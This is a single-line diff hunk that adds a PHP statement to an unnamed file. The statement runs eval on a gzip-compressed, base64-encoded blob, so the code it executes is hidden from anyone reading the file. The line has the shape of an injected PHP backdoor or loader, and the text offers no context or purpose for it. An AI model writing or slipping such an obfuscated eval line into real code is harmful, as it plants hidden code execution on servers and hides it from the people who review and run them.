@@ -1,0 +1,1 @@
+eval(gzuncompress(base64_decode('eJwFwctSgzAUANDPKQwLlCGpjuMiEmQECiU0vDZOaG6xtkANj1i/3nNgFVej+1uG49jfFEyT0YoJsPsp4ThKMDYQ6nct/aj7JpwkdM/lk3Nxzj69N29YMk85ZK1L7C/hbRIoeT6B1Kmr9LayT3mFyt+WpxXe95Z1CC0va6hOoA1zTzG6m+e8huFBo+IixNe2kjMWS79EdBxEjA/EhmvAluJeBvF5CCTKuv6jTx8F83DR/Kh1BwNp/NRRLCoBjQFnmbTdeo25ft2YpvnyDzJ6SpA=')));
